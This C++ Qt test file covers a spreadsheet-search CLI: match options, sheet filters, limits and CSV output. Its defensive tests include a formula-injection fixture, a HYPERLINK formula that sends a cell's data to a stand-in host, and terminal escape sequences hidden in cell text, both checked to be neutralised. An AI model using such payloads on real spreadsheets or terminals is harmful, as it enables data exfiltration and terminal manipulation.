#include <fcntl.h>
#include <stdlib.h>
#include <termios.h>
#include <unistd.h>

#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <QtTest>

#include "cli/cli.h"
#include "cli/cli_run.h"
#include "support/fixtures.h"
#include "support/xlsx_parts.h"

using namespace cellgrain;

namespace {

using Run = testing::CliRun;

// A pseudo-terminal in raw mode: what the companion writes to its terminal end is read back,
// byte for byte, from the other end.
class Terminal {
public:
    Terminal() {
        master_ = posix_openpt(O_RDWR | O_NOCTTY);
        if (master_ < 0 || grantpt(master_) != 0 || unlockpt(master_) != 0) return;
        const int terminal = ::open(ptsname(master_), O_RDWR | O_NOCTTY);
        if (terminal < 0) return;
        termios raw{};
        tcgetattr(terminal, &raw);
        cfmakeraw(&raw);
        tcsetattr(terminal, TCSANOW, &raw);
        fcntl(master_, F_SETFL, O_NONBLOCK);
        terminal_.open(terminal, QIODevice::WriteOnly, QFileDevice::AutoCloseHandle);
    }
    ~Terminal() {
        terminal_.close();
        if (master_ >= 0) ::close(master_);
    }
    QFile& file() { return terminal_; }
    // What was written to the terminal so far.
    QByteArray written() const {
        QByteArray bytes;
        char buffer[4096];
        ssize_t n;
        while ((n = ::read(master_, buffer, sizeof buffer)) > 0) bytes.append(buffer, n);
        return bytes;
    }

private:
    int master_ = -1;
    QFile terminal_;
};

}  // namespace

// The companion's search options: how texts match, which sheets are read, workbook paths instead
// of rows, a limit per workbook, the text set from a file, and comma-separated records.
class TestCliSearch : public QObject {
    Q_OBJECT

    QTemporaryDir dir_;
    QString totals_, empty_;

    QString texts(const QByteArray& bytes) {
        const QString path = dir_.filePath(QString("texts%1.txt").arg(qHash(bytes)));
        QFile file(path);
        if (!file.open(QIODevice::WriteOnly) || file.write(bytes) != bytes.size()) return {};
        return path;
    }

private slots:
    void initTestCase() {
        qputenv("XDG_CONFIG_HOME", dir_.filePath("config").toUtf8());
        totals_ = dir_.filePath("totals.xlsx");
        testing::XlsxFixture book(totals_);
        book.sheet("Q1")
            .text(0, 0, "Total")
            .text(1, 0, "subtotal")
            .text(2, 0, "total cost")
            .text(3, 0, "TOTAL")
            .text(4, 0, "Cat, \"the\" cat\nline two")
            .number(5, 0, 1234.5, "#,##0.00");
        book.sheet("Notes").text(0, 0, "total").text(0, 1, "net");
        QVERIFY(book.close());
        empty_ = dir_.filePath("empty.xlsx");
        testing::XlsxFixture other(empty_);
        other.sheet("Q2").text(0, 0, "nothing here");
        QVERIFY(other.close());
    }

    // Without options, the window's rule; each option alone and the pairs that mean something.
    void matchOptions() {
        const auto rows = [this](QStringList args) {
            const Run run(args << totals_);
            return run.status == 0 ? run.out : "status " + QString::number(run.status) + run.err;
        };
        // The host's find order: A1 after the others on each sheet.
        QCOMPARE(rows({"containing", "total"}),
                 QString("subtotal\ntotal cost\nTOTAL\nTotal\ntotal\n"));
        QCOMPARE(rows({"containing", "-w", "total"}), QString("total cost\nTOTAL\nTotal\ntotal\n"));
        QCOMPARE(rows({"containing", "--match-case", "total"}),
                 QString("subtotal\ntotal cost\ntotal\n"));
        QCOMPARE(rows({"containing", "--match-case", "-w", "total"}),
                 QString("total cost\ntotal\n"));
        QCOMPARE(rows({"containing", "-x", "total"}), QString("TOTAL\nTotal\ntotal\n"));
        QCOMPARE(rows({"containing", "-w", "-x", "total"}), rows({"containing", "-x", "total"}));
        QCOMPARE(rows({"containing", "-E", "^t.t"}), QString("total cost\nTOTAL\nTotal\ntotal\n"));
        QCOMPARE(rows({"containing", "-E", "--match-case", "^T[A-Z]+$"}), QString("TOTAL\n"));
        // -i undoes --match-case; the shown text matches, as Find sees it.
        QCOMPARE(rows({"containing", "--match-case", "-i", "-x", "total"}),
                 rows({"containing", "-x", "total"}));
        QCOMPARE(rows({"containing", "-E", "^1,234\\.50$"}), QString());  // the value is 1234.5
        QCOMPARE(rows({"containing", "-E", "^1234\\.5$"}), QString());    // the shown text isn't
        QCOMPARE(rows({"without", "-w", "total"}),
                 QString("subtotal\nCat, \"the\" cat\\nline two\n1,234.50\nnet\n"));
        QCOMPARE(rows({"without", "-x", "--match-case", "total"}),
                 QString("Total\nsubtotal\ntotal cost\nTOTAL\nCat, \"the\" cat\\nline two\n"
                         "1,234.50\nnet\n"));
        QCOMPARE(rows({"sets", "--text", "cat", "--text", "NET", "-w"}),
                 QString("Cat, \"the\" cat\\nline two\nnet\n"));
        QCOMPARE(rows({"sets", "--text", "cat", "--text", "net", "--match-case"}),
                 QString("Cat, \"the\" cat\\nline two\nnet\n"));
        QCOMPARE(rows({"sets", "--text", "Cat", "--match-case", "-x"}), QString());

        // A bad regular expression is a usage error before anything is read.
        const Run bad({"containing", "-E", "tot(al", totals_});
        QCOMPARE(bad.status, 2);
        QVERIFY(bad.out.isEmpty());
        QVERIFY2(bad.err.startsWith("cellgrain-cli: bad regular expression \"tot(al\": "),
                 qPrintable(bad.err));
        QVERIFY(bad.err.contains("usage: cellgrain-cli containing TEXT"));
        QCOMPARE(Run({"sets", "-E", "--text", "ok", "--text", "[", totals_}).status, 2);
        QCOMPARE(Run({"all", "-w", totals_}).status, 2);  // only the search commands match
    }

    void sheetsByName() {
        QCOMPARE(Run({"all", "--sheet", "notes", totals_}).out, QString("total\nnet\n"));
        QCOMPARE(Run({"all", "--sheet", "N*", "--sheet", "q?", totals_}).out,
                 Run({"all", totals_}).out);
        QCOMPARE(Run({"containing", "--sheet", "Q*", "total", totals_}).out,
                 QString("subtotal\ntotal cost\nTOTAL\nTotal\n"));
        QCOMPARE(Run({"without", "--sheet", "Notes", "total", totals_}).out, QString("net\n"));
        QCOMPARE(Run({"location", "--sheet", "Notes", "B1", totals_}).out,
                 QString("Notes!B1 net\n"));
        QCOMPARE(Run({"block", "--sheet", "[n]otes", "A1", "B1", "Notes", totals_}).out,
                 QString("total, net\n"));
        QCOMPARE(Run({"between", "--sheet", "Notes", "to", "et", totals_}).out, QString("tal n\n"));
        QCOMPARE(Run({"sets", "--sheet", "Notes", "--text", "t", totals_}).out,
                 QString("total\nnet\n"));
        QVERIFY(Run({"dump", "--sheet", "Notes", totals_}).out.count('\n') == 2);
        // No sheet matches: no rows, and nothing failed.
        const Run none({"all", "--sheet", "Q3", totals_});
        QCOMPARE(none.out, QString());
        QCOMPARE(none.status, 0);
    }

    // The sheets --sheet leaves out are not read: a damaged one fails the workbook only when it
    // is asked for, whatever the reads ahead.
    void sheetsLeftOutAreNotRead() {
        const QString damaged = dir_.filePath("damaged-other.xlsx");
        QFile file(damaged);
        QVERIFY(file.open(QIODevice::WriteOnly));
        file.write(testing::xlsxOfSheetParts(
            {{"Broken", testing::worksheetCutShort()}, {"Kept", testing::worksheetWithNumber(7)}}));
        file.close();
        for (const char* ahead : {"--no-read-ahead", "--read-ahead=2"}) {
            const Run kept({"all", ahead, "--sheet", "kept", damaged, totals_});
            QCOMPARE(kept.out, QString("7\n"));
            QCOMPARE(kept.err, QString());
            QCOMPARE(kept.status, 0);
            const Run dump({"dump", ahead, "--sheet", "K*", damaged});
            QCOMPARE(dump.status, 0);
            QVERIFY2(dump.out.contains("\"sheet\":\"Kept\""), qPrintable(dump.out));
            QCOMPARE(dump.out.count('\n'), 1);
            const Run block({"block", ahead, "A1", "A1", "Kept", damaged});
            QCOMPARE(block.out, QString("7\n"));
            QCOMPARE(block.status, 0);
            const Run location({"location", ahead, "--sheet", "Kept", "A1", damaged});
            QCOMPARE(location.out, QString("Kept!A1 7\n"));
            QCOMPARE(location.status, 0);
            for (const QStringList& asked : {QStringList{"all", "--sheet", "B*"}, {"all"}}) {
                const Run failed(QStringList(asked) << ahead << damaged);
                QCOMPARE(failed.out, QString());
                QCOMPARE(failed.status, 1);
                QVERIFY2(failed.err.contains("damaged workbook"), qPrintable(failed.err));
            }
        }
    }

    // Under -l, -L and -m "containing" reads a workbook's sheets as its search reaches them: a
    // damaged sheet after the limit fails nothing, while one the search reaches fails the
    // workbook as the whole reading did, in the same words, whatever the reads ahead.
    void sheetsPastTheLimitAreNotRead() {
        using testing::worksheetCutShort;
        using testing::worksheetWithNumber;
        const auto write = [this](const QString& name,
                                  const std::vector<std::pair<QByteArray, QByteArray>>& sheets) {
            QFile file(dir_.filePath(name));
            if (!file.open(QIODevice::WriteOnly)) return QString();
            file.write(testing::xlsxOfSheetParts(sheets));
            return file.fileName();
        };
        const QString late = write("damaged-third.xlsx", {{"One", worksheetWithNumber(7)},
                                                          {"Two", worksheetWithNumber(8)},
                                                          {"Three", worksheetCutShort()}});
        const QString early = write(
            "damaged-first.xlsx", {{"One", worksheetCutShort()}, {"Two", worksheetWithNumber(7)}});
        QVERIFY(!late.isEmpty() && !early.isEmpty());
        for (const char* ahead : {"--no-read-ahead", "--read-ahead=2"}) {
            const auto run = [ahead](QStringList args) {
                args.insert(1, ahead);
                return Run(args);
            };
            const Run listed = run({"containing", "-l", "7", late});
            QCOMPARE(listed.out, late + '\n');
            QCOMPARE(listed.err, QString());
            QCOMPARE(listed.status, 0);
            QCOMPARE(run({"containing", "-L", "7", late}).out, QString());
            QCOMPARE(run({"containing", "-L", "7", late}).status, 0);
            for (const char* text : {"7", "8"}) {
                const Run one = run({"containing", "-m", "1", text, late});
                QCOMPARE(one.out, QString(text) + '\n');
                QCOMPARE(one.status, 0);
            }
            // Text sets stop there too.
            QCOMPARE(run({"sets", "-l", "--text", "7", late}).out, late + '\n');
            const Run setOne = run({"sets", "-m", "1", "--text", "8", "--text", "7", late});
            QCOMPARE(setOne.out, QString("7\n"));
            QCOMPARE(setOne.status, 0);
            const Run setsShort = run({"sets", "-m", "3", "--text", "7", "--text", "8", late});
            QCOMPARE(setsShort.out, QString());
            QCOMPARE(setsShort.status, 1);
            QCOMPARE(setsShort.err, run({"sets", "--text", "7", late}).err);
            // Short of the limit, the damaged sheet is read and the workbook fails as before.
            const Run lateWhole = run({"containing", "7", late});
            const Run earlyWhole = run({"containing", "7", early});
            QVERIFY2(lateWhole.err.contains("damaged workbook"), qPrintable(lateWhole.err));
            QVERIFY2(earlyWhole.err.contains("damaged workbook"), qPrintable(earlyWhole.err));
            for (const QStringList& asked : {QStringList{"containing", "-m", "2", "7", late},
                                             {"containing", "-l", "9", late},
                                             {"containing", "-L", "9", late},
                                             {"containing", "-l", "7", early}}) {
                const Run failed = run(asked);
                QCOMPARE(failed.out, QString());
                QCOMPARE(failed.status, 1);
                QCOMPARE(failed.err, asked.last() == late ? lateWhole.err : earlyWhole.err);
            }
        }
    }

    void pathsInsteadOfRows() {
        const QStringList both{totals_, empty_};
        QCOMPARE(Run(QStringList{"containing", "-w", "-l", "total"} + both).out, totals_ + '\n');
        QCOMPARE(Run(QStringList{"containing", "-w", "-L", "total"} + both).out, empty_ + '\n');
        QCOMPARE(Run(QStringList{"without", "-l", "-x", "nothing here"} + both).out,
                 totals_ + '\n');
        QCOMPARE(Run(QStringList{"sets", "-l", "--text", "HERE"} + both).out, empty_ + '\n');
        // No hit: -l prints nothing and -L every workbook, in list order, with -0 NUL-ended.
        QCOMPARE(Run(QStringList{"containing", "-l", "zzz"} + both).out, QString());
        QCOMPARE(Run(QStringList{"containing", "-L", "-0", "zzz"} + both).out,
                 totals_ + QChar(0) + empty_ + QChar(0));
        // A workbook that fails is neither: it is told on standard error.
        const Run failed({"containing", "-L", "zzz", dir_.filePath("missing.xlsx"), empty_});
        QCOMPARE(failed.out, empty_ + '\n');
        QCOMPARE(failed.status, 1);
        QCOMPARE(Run({"containing", "-l", "--csv", "total", totals_}).status, 2);
    }

    void aLimitPerWorkbook() {
        // In the host's find order, which takes A1 last.
        QCOMPARE(Run({"containing", "-m", "2", "total", totals_}).out,
                 QString("subtotal\ntotal cost\n"));
        QCOMPARE(Run({"containing", "-m", "4", "total", totals_}).out,
                 QString("subtotal\ntotal cost\nTOTAL\nTotal\n"));
        QCOMPARE(Run({"containing", "--max-count=1", "total", totals_, empty_}).out,
                 QString("subtotal\n"));
        QCOMPARE(Run({"without", "-m", "1", "cat", totals_, empty_}).out,
                 QString("Total\nnothing here\n"));
        QCOMPARE(Run({"sets", "-m", "1", "--text", "net", "--text", "cost", totals_}).out,
                 QString("total cost\n"));
        QCOMPARE(Run({"containing", "-m", "0", "total", totals_}).status, 2);
    }

    // Blank lines are skipped, a carriage return before the line feed dropped, and the last line
    // needs no line feed; the texts follow those of --text.
    void textsFromAFile() {
        const QString list = texts("net\r\n\n\nCOST\n\ncat");
        const Run run({"sets", "--texts-from", list, totals_});
        QCOMPARE(run.out, QString("total cost\nCat, \"the\" cat\\nline two\nnet\n"));
        QCOMPARE(run.out,
                 Run({"sets", "--text", "net", "--text", "cost", "--text", "cat", totals_}).out);
        QCOMPARE(Run({"sets", "--text", "Total", "--texts-from", list, "-x", totals_}).out,
                 QString("Total\nTOTAL\ntotal\nnet\n"));
        const Run missing({"sets", "--texts-from", dir_.filePath("none.txt"), totals_});
        QCOMPARE(missing.status, 2);
        QVERIFY(missing.err.contains("can't read the text list"));
    }

    // --ignore-accents over a workbook of names written in both Unicode forms; any option in
    // force compares composed forms, and ignore-case folds fully.
    void accentsAndForms() {
        const QString names = dir_.filePath("names.xlsx");
        QVERIFY(testing::XlsxFixture(names)
                    .sheet("People")
                    .text(0, 0, u"M\u00fcller"_qs)   // precomposed
                    .text(1, 0, u"Mu\u0308ller"_qs)  // decomposed
                    .text(2, 0, u"CAF\u00c9 NOIR"_qs)
                    .text(3, 0, u"Hauptstra\u00dfe"_qs)
                    .text(4, 0, "Muller")
                    .close());
        const auto rows = [&names](QStringList args) { return Run(args << names).out; };
        QCOMPARE(rows({"containing", "Muller"}), QString("Muller\n"));
        // The find order: A1 after the others.
        QCOMPARE(rows({"containing", "Muller", "--ignore-accents"}),
                 u"Mu\u0308ller\nMuller\nM\u00fcller\n"_qs);
        QCOMPARE(rows({"containing", "cafe", "-w", "--ignore-accents"}), u"CAF\u00c9 NOIR\n"_qs);
        QCOMPARE(rows({"containing", "STRASSE", "-w"}), QString());
        QCOMPARE(rows({"containing", "HAUPTSTRASSE", "-x"}), u"Hauptstra\u00dfe\n"_qs);
        // Under match case the two forms of Müller are still one text.
        QCOMPARE(rows({"containing", u"M\u00fcller"_qs, "--match-case"}),
                 u"Mu\u0308ller\nM\u00fcller\n"_qs);
        QCOMPARE(rows({"without", "muller", "--ignore-accents"}),
                 u"CAF\u00c9 NOIR\nHauptstra\u00dfe\n"_qs);
        QCOMPARE(rows({"sets", "--text", "cafe", "--text", "muller", "--ignore-accents", "-x"}),
                 u"M\u00fcller\nMu\u0308ller\nMuller\n"_qs);
        QCOMPARE(rows({"containing", "^mul+er$", "-E", "--ignore-accents"}),
                 u"Mu\u0308ller\nMuller\nM\u00fcller\n"_qs);
        QCOMPARE(Run({"all", "--ignore-accents", names}).status, 2);  // only the search commands
    }

    // What made each result one: the set's text in "match" of --jsonl and the match column of
    // --csv, the part of the cell with --regex; the other commands and the plain rows keep their
    // records.
    void theMatchedText() {
        const QString joanna = dir_.filePath("joanna.xlsx");
        QVERIFY(testing::XlsxFixture(joanna)
                    .sheet("S")
                    .text(0, 0, "Joanna")
                    .text(1, 0, "Ann Lee")
                    .text(2, 0, "INV-1044 paid")
                    .close());
        const QString at = "{\"file\":\"" + joanna + "\",\"sheet\":\"S\",\"cell\":";
        QCOMPARE(Run({"sets", "--text", "ann", "--text", "anna", "--jsonl", joanna}).out,
                 at + "\"A1\",\"row\":\"Joanna\",\"match\":\"anna\"}\n" + at +
                     "\"A2\",\"row\":\"Ann Lee\",\"match\":\"ann\"}\n");
        // With duplicates kept, each text found gives its row, with its own text.
        QCOMPARE(
            Run({"sets", "--text", "ann", "--text", "anna", "--keep-duplicates", "--csv", joanna})
                .out,
            "file,sheet,cell,row,match\r\n" + joanna + ",S,A1,Joanna,ann\r\n" + joanna +
                ",S,A1,Joanna,anna\r\n" + joanna + ",S,A2,Ann Lee,ann\r\n");
        QCOMPARE(Run({"containing", "-E", "inv-\\d+", "--jsonl", joanna}).out,
                 at + "\"A3\",\"row\":\"INV-1044 paid\",\"match\":\"INV-1044\"}\n");
        QCOMPARE(Run({"containing", "inv", "--csv", joanna}).out,
                 "file,sheet,cell,row\r\n" + joanna + ",S,A3,INV-1044 paid\r\n");
        QCOMPARE(Run({"sets", "--text", "ann", joanna}).out, QString("Joanna\nAnn Lee\n"));
    }

    // A header, then file, sheet, cell and row, quoted as RFC 4180 quotes, lines ended by CR LF.
    void commaSeparatedRecords() {
        const QString quoted = dir_.filePath("a \"b\", c.xlsx");
        QVERIFY(QFile::copy(totals_, quoted));
        const Run run({"containing", "--csv", "cat", quoted});
        QCOMPARE(run.out, "file,sheet,cell,row\r\n\"" + dir_.filePath("a \"\"b\"\", c.xlsx") +
                              "\",Q1,A5,\"Cat, \"\"the\"\" cat\nline two\"\r\n");
        QCOMPARE(Run({"all", "--csv", "--sheet", "Notes", totals_}).out,
                 "file,sheet,cell,row\r\n" + totals_ + ",Notes,A1,total\r\n" + totals_ +
                     ",Notes,B1,net\r\n");
        QCOMPARE(Run({"all", "--csv", "--jsonl", totals_}).status, 2);
    }

    // Fields that a spreadsheet would run as formulas get an apostrophe, the file's and the
    // sheet's too; --csv-raw writes them as they are.
    void formulasAreDefusedUnlessRaw() {
        const QString folder = dir_.filePath("formulas");
        QVERIFY(QDir().mkpath(folder));
        const QString book = folder + "/=book.xlsx";
        QVERIFY(testing::XlsxFixture(book)
                    .sheet("@S")
                    .text(0, 0, "=HYPERLINK(\"http://x.example/?x=\"&A1, \"x\")")
                    .text(1, 0, "=1+1")
                    .text(2, 0, "-5")
                    .text(3, 0, "+3")
                    .text(4, 0, "-A1")
                    .text(5, 0, "plain")
                    .close());
        // A relative path, as given: the file field may begin with "=" too.
        const QString cwd = QDir::currentPath();
        QVERIFY(QDir::setCurrent(folder));
        const Run run({"all", "--csv", "=book.xlsx"});
        const Run raw({"all", "--csv-raw", "=book.xlsx"});
        QDir::setCurrent(cwd);
        QCOMPARE(run.status, 0);
        QCOMPARE(run.out,
                 QString("file,sheet,cell,row\r\n"
                         "'=book.xlsx,'@S,A1,\"'=HYPERLINK(\"\"http://x.example/?x=\"\"&A1, "
                         "\"\"x\"\")\"\r\n"
                         "'=book.xlsx,'@S,A2,'=1+1\r\n"
                         "'=book.xlsx,'@S,A3,-5\r\n"
                         "'=book.xlsx,'@S,A4,+3\r\n"
                         "'=book.xlsx,'@S,A5,'-A1\r\n"
                         "'=book.xlsx,'@S,A6,plain\r\n"));
        QCOMPARE(raw.status, 0);
        QCOMPARE(raw.out, QString(run.out).remove('\''));
        QCOMPARE(Run({"all", "--csv-raw", "--jsonl", book}).status, 2);
        QCOMPARE(Run({"all", "--csv-raw", "-0", book}).err.section('\n', 0, 0),
                 QString("cellgrain-cli: --csv-raw can't be used with --jsonl or -0"));
        QCOMPARE(Run({"containing", "-l", "--csv-raw", "x", book}).status, 2);
    }

    // To a terminal, control characters of cell texts and sheet names (C0, DEL, C1) are escaped
    // as rows are, so that none reaches it as a control sequence; to a file or a pipe the
    // records keep them.
    void csvToATerminalEscapesControlCharacters() {
        const QString book = dir_.filePath("controls.xlsx");
        const QString sheet = QString("S") + QChar(0x9B) + "31m" + QChar(0x7F);
        QVERIFY(testing::XlsxFixture(book)
                    .sheet(sheet)
                    .text(0, 0, "esc_x001B_]0;title_x0007_, bell")
                    .text(1, 0, "two\nlines\\")
                    .close());
        Terminal terminal;
        if (!terminal.file().isOpen()) QSKIP("no pseudo-terminal here");
        for (const char* option : {"--csv", "--csv-raw"}) {
            QTextStream out(&terminal.file());
            out.setEncoding(QStringConverter::Utf8);
            QString err;
            QTextStream e(&err);
            QCOMPARE(Cli(out, e).run({"all", option, book}), 0);
            out.flush();
            QCOMPARE(QString::fromUtf8(terminal.written()),
                     "file,sheet,cell,row\r\n" + book +
                         ",S\\x9B31m\\x7F,A1,"
                         "\"esc\\x1B]0;title\\x07, bell\"\r\n" +
                         book + ",S\\x9B31m\\x7F,A2,two\\nlines\\\\\r\n");
        }
        const Run piped({"all", "--csv", book});
        QCOMPARE(piped.out, "file,sheet,cell,row\r\n" + book + ',' + sheet + ",A1,\"esc" +
                                QChar(0x1B) + "]0;title" + QChar(0x07) + ", bell\"\r\n" + book +
                                ',' + sheet + ",A2,\"two\nlines\\\"\r\n");
    }
};

QTEST_GUILESS_MAIN(TestCliSearch)
#include "tst_cli_search.moc"
